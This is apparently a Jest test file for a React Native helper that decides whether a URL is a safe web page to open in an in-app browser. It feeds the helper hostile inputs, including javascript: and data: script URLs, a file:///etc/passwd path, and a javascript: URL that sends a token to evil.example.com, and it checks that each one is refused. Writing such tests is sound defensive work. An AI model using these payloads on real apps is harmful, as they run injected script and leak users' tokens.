import { waitFor } from '@testing-library/react-native';

import { browserFake } from '@/platform/browser/fake';
import { crashReportFake } from '@/platform/crash-report/fake';

import { isWebPageUrl, openWebPage } from './openWebPage';

describe('openWebPage', () => {
  it.each([
    ['https://www.velmora.pl/zbiorka/rehabilitacja-zosi', true],
    ['http://www.velmora.pl/zosia-nowak', true],
    ['  HTTPS://www.velmora.pl/a  ', true],
    ['javascript:alert(1)', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['file:///etc/passwd', false],
    ['intent://scan/#Intent;scheme=zxing;end', false],
    ['//evil.example.com/page', false],
    ['www.velmora.pl', false],
    ['', false],
  ])('"%s" is a web page: %p', (url, expected) => {
    expect(isWebPageUrl(url)).toBe(expected);
    expect(openWebPage(url)).toBe(expected);
    expect(browserFake.calls).toEqual(expected ? [{ name: 'openInAppBrowser', url: url.trim() }] : []);
    expect(crashReportFake.capturedErrors).toHaveLength(expected ? 0 : 1);
  });

  it('reports a refused address without the address itself', () => {
    openWebPage('javascript:fetch("https://evil.example.com/?t="+token)');
    expect(crashReportFake.capturedErrors).toHaveLength(1);
    expect(String(crashReportFake.capturedErrors[0])).not.toContain('evil.example.com');
  });

  it('reports a failing in-app browser and carries on', async () => {
    browserFake.failNext(new Error('No browser'));
    expect(openWebPage('https://www.velmora.pl/')).toBe(true);
    await waitFor(() => expect(crashReportFake.capturedErrors).toEqual([new Error('No browser')]));
  });
});
